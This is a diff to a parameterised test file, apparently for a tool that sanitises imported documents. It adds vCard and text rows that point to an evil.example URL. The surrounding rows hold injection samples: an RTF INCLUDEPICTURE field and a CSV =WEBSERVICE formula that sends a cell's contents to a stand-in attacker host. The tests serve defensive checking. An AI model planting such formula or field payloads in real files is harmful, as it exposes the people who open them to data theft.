@@ -228,6 +228,8 @@ test.each([
   ['Tea.rtf', '{\\rtf1{\\field{\\*\\fldinst{INCLUDEPICTURE "https://evil.example/"}}}}', 'no fields'],
   ['Tea.csv', 'Tea,"=WEBSERVICE(""https://evil.example/?""&B1)"', 'stand there as text'],
   ['Tea.csv', 'Tea,https://evil.example/they-are-ill,3', 'Leave it out'],
+  ['Bob.vcf', 'FN:Bob\nitem1.URL:evil.example/they-are-ill', 'Leave it out'],
+  ['Tea.txt', 'Tea: evil.example/they-are-ill', 'Leave it out'],
   ['Tea.ics', 'DTSTART:20270101T100000\nATTENDEE:mailto:eve%40evil.example', "they didn't write"],
   [
     'Call.ics',
